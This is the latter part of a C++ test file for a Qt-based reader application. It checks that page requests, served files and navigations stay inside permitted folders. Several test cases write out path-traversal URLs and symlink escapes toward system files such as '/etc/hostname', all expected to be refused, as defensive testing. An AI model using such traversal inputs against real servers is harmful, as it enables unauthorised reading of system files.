           Case{"file:///run/zv/mTemp-1.html", Info::ResourceTypeMainFrame,
                Info::NavigationTypeTyped, false},
           Case{"zelvaran://reader/run/zv/mTemp-1.html", Info::ResourceTypeSubFrame,
                Info::NavigationTypeLink, false},
           Case{"zelvaran://reader/x/data/c_config.js", Info::ResourceTypeScript,
                Info::NavigationTypeOther, true},
           Case{"file:///x/data/c_config.js", Info::ResourceTypeScript, Info::NavigationTypeOther,
                false},
           Case{"zelvaran://elsewhere/x/data/c_config.js", Info::ResourceTypeScript,
                Info::NavigationTypeOther, false},
           Case{"zelvaran://reader/c/c_config.js", Info::ResourceTypeScript,
                Info::NavigationTypeOther, false},
           Case{"zelvaran://reader/x/data/images/evil.js", Info::ResourceTypeScript,
                Info::NavigationTypeOther, false},
           Case{"zelvaran://reader/x/data/%2e%2e/secret.js", Info::ResourceTypeScript,
                Info::NavigationTypeOther, false},
           Case{"zelvaran://reader/x/database.js", Info::ResourceTypeScript,
                Info::NavigationTypeOther, false},
           Case{"zelvaran://reader/x/data/images/folder.gif", Info::ResourceTypeImage,
                Info::NavigationTypeOther, true},
           Case{"zelvaran://reader/c/pictures/p.PNG", Info::ResourceTypeImage,
                Info::NavigationTypeOther, true},
           Case{"zelvaran://reader/c/info.dat", Info::ResourceTypeImage, Info::NavigationTypeOther,
                false},
           Case{"zelvaran://reader/c/../etc/a.png", Info::ResourceTypeImage,
                Info::NavigationTypeOther, false},
           Case{"zelvaran://reader/c/style.css", Info::ResourceTypeStylesheet,
                Info::NavigationTypeOther, false},
           Case{"data:image/gif;base64,R0lGODlhAQABAAAAACw=", Info::ResourceTypeImage,
                Info::NavigationTypeOther, true},
           Case{"http://127.0.0.1/a.gif", Info::ResourceTypeImage, Info::NavigationTypeOther,
                false},
           Case{"file:///x/data/images/folder.gif", Info::ResourceTypeImage,
                Info::NavigationTypeOther, false},
           Case{"zelvaran://reader/x/data/info.dat", Info::ResourceTypeXhr,
                Info::NavigationTypeOther, false},
           Case{"ws://127.0.0.1:1/", Info::ResourceTypeWebSocket, Info::NavigationTypeOther, false},
           Case{"zelvaran://reader/x/data/images/a.gif", Info::ResourceTypePrefetch,
                Info::NavigationTypeOther, false},
       }) {
    EXPECT_EQ(mayRequest(places, QUrl(u(c.url)), c.type, c.navigation), c.allowed) << c.url;
  }
  // Nothing before the places are known.
  EXPECT_FALSE(mayRequest(ContainedPlaces(), QUrl(u("zelvaran://reader/x/data/c_config.js")),
                          Info::ResourceTypeScript, Info::NavigationTypeOther));
}

// What the page server answers with: checked with every link resolved, so a
// link inside a folder that leads out of it, a FIFO (which would hold up the
// read) or a file of the catalogue's folder that is no picture get nothing.
TEST(ContainmentRules, ServedFilesLieInsideTheirFoldersWithLinksResolved) {
  QTemporaryDir dir;
  const QString root = dir.path();
  const auto make = [&](const QString& name) {
    QDir().mkpath(QFileInfo(root + name).absolutePath());
    QFile file(root + name);
    EXPECT_TRUE(file.open(QIODevice::WriteOnly));
    file.write("x");
  };
  for (const char* name :
       {"/data/c_config.js", "/data/images/a.gif", "/shelf/info.dat", "/shelf/pictures/p.png",
        "/secret.png", "/secret.js", "/run/page.html"}) {
    make(u(name));
  }
  QFile::link(u("/"), root + u("/shelf/root"));
  QFile::link(root + u("/secret.png"), root + u("/shelf/out.png"));
  QFile::link(root + u("/secret.js"), root + u("/data/out.js"));
  QFile::link(root + u("/shelf/pictures/p.png"), root + u("/shelf/inside.png"));
  ::mkfifo(QFile::encodeName(root + u("/shelf/fifo.png")).constData(), 0600);
  const ContainedPlaces places(root + u("/data"), root + u("/shelf"), root + u("/run/page.html"));
  const auto served = [&](const QString& path) {
    return places.servableFile(toReaderUrl(QUrl::fromLocalFile(root + path)));
  };
  for (const char* name : {"/run/page.html", "/data/c_config.js", "/data/images/a.gif",
                           "/shelf/pictures/p.png", "/shelf/inside.png"}) {
    EXPECT_EQ(served(u(name)), QDir::cleanPath(root + u(name))) << name;
  }
  for (const QString& name :
       {u("/shelf/out.png"), u("/data/out.js"), u("/shelf/fifo.png"), u("/shelf/info.dat"),
        u("/secret.png"), u("/shelf/root") + root + u("/secret.png"), u("/shelf/root/etc/hostname"),
        u("/data/missing.js")}) {
    EXPECT_EQ(served(name), QString()) << name.toStdString();
  }
  EXPECT_EQ(places.servableFile(QUrl::fromLocalFile(root + u("/run/page.html"))), QString());
}

TEST(ContainmentRules, NavigationsStayOnThePageFileOrOpenOutside) {
  const ContainedPlaces places(u("/x/data/"), u("/c"), u("/run/zv/mTemp-1.html"));
  using Page = QWebEnginePage;
  struct Case {
    const char* url;
    Page::NavigationType type;
    bool mainFrame;
    NavigationVerdict verdict;
  };
  for (const Case& c : {
           Case{"zelvaran://reader/run/zv/mTemp-1.html?id=5?backPage=3",
                Page::NavigationTypeLinkClicked, true, NavigationVerdict::Accept},
           Case{"zelvaran://reader/run/zv/mTemp-1.html?id=5", Page::NavigationTypeRedirect, true,
                NavigationVerdict::Refuse},
           Case{"zelvaran://reader/anything/else.html", Page::NavigationTypeTyped, true,
                NavigationVerdict::Accept},
           Case{"zelvaran://reader/run/zv/mTemp-1.html.html", Page::NavigationTypeLinkClicked, true,
                NavigationVerdict::Refuse},
           Case{"file:///run/zv/mTemp-1.html", Page::NavigationTypeLinkClicked, true,
                NavigationVerdict::Refuse},
           Case{"zelvaran://reader/x/data/_M.html", Page::NavigationTypeLinkClicked, true,
                NavigationVerdict::Refuse},
           Case{"zelvaran://reader/run/zv/mTemp-1.html", Page::NavigationTypeLinkClicked, false,
                NavigationVerdict::Refuse},
           Case{"https://example.org/", Page::NavigationTypeLinkClicked, true,
                NavigationVerdict::OpenOutside},
           Case{"mailto:a@example.org", Page::NavigationTypeLinkClicked, true,
                NavigationVerdict::OpenOutside},
           Case{"http://example.org/", Page::NavigationTypeFormSubmitted, true,
                NavigationVerdict::Refuse},
           Case{"http://example.org/", Page::NavigationTypeRedirect, true,
                NavigationVerdict::Refuse},
           Case{"http://example.org/", Page::NavigationTypeLinkClicked, false,
                NavigationVerdict::Refuse},
           Case{"ftp://example.org/", Page::NavigationTypeLinkClicked, true,
                NavigationVerdict::Refuse},
           Case{"ssh://example.org/", Page::NavigationTypeLinkClicked, true,
                NavigationVerdict::Refuse},
       }) {
    EXPECT_EQ(judgeNavigation(places, QUrl(u(c.url)), c.type, c.mainFrame), c.verdict) << c.url;
  }
}

}  // namespace
}  // namespace zelvaran

namespace {

// As root, the attacks run in a network of their own with nothing but a
// loopback interface, and with a resolv.conf that names 127.0.0.1, so that
// the listeners hear whatever leaves the program, name look-ups included.
// Called before any thread starts. False when the system does not allow it.
bool enterPrivateNetwork(const QString& resolvConf) {
  if (::geteuid() != 0 || ::unshare(CLONE_NEWNET | CLONE_NEWNS) != 0) return false;
  const int fd = ::socket(AF_INET, SOCK_DGRAM, 0);
  ifreq loopback{};
  std::strncpy(loopback.ifr_name, "lo", IFNAMSIZ - 1);
  const bool up = fd >= 0 && ::ioctl(fd, SIOCGIFFLAGS, &loopback) == 0 &&
                  (loopback.ifr_flags |= IFF_UP | IFF_RUNNING, true) &&
                  ::ioctl(fd, SIOCSIFFLAGS, &loopback) == 0;
  if (fd >= 0) ::close(fd);
  QFile file(resolvConf);
  return up && file.open(QIODevice::WriteOnly) && file.write("nameserver 127.0.0.1\n") > 0 &&
         (file.close(), true) &&
         ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) == 0 &&
         ::mount(QFile::encodeName(resolvConf).constData(), "/etc/resolv.conf", nullptr, MS_BIND,
                 nullptr) == 0;
}

}  // namespace

int main(int argc, char** argv) {
  ::testing::InitGoogleTest(&argc, argv);
  if (::testing::GTEST_FLAG(list_tests)) return RUN_ALL_TESTS();

  QTemporaryDir network;
  if (!enterPrivateNetwork(network.filePath(QStringLiteral("resolv.conf")))) {
    std::fputs("containment_test: no private network; name look-ups are not watched\n", stderr);
  }

  // Each test process gets its own runtime directory (the page file).
  QTemporaryDir runtime;
  zelvaran::window_test::prepareHeadlessEngine(runtime);

  zelvaran::ReaderApplication application(argc, argv);
  application.setQuitOnLastWindowClosed(false);
  zelvaran::app = &application;
  return RUN_ALL_TESTS();
}
